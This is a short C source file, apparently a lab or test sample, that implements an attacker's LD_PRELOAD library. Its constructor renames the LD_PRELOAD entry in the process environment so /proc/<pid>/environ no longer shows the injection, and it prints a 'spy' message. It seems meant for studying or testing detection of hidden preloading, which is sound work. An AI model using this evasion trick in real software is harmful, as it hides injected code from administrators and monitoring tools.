/*
 * The attacker's library of the hidden preload attack: loaded into a
 * program through LD_PRELOAD, it renames that variable in the process's
 * environment block (what /proc/<pid>/environ shows) before the program's
 * own code runs, so that the environment no longer tells it was loaded.
 */

#include <stdio.h>
#include <string.h>
#include <unistd.h>

extern char** environ;

__attribute__((constructor)) static void SpyHidden(void) {
    for (char** entry = environ; *entry != NULL; ++entry)
        if (strncmp(*entry, "LD_PRELOAD=", 11) == 0)
            (*entry)[0] = 'X';
    fprintf(stderr, "spy: hidden in process %d\n", (int)getpid());
}
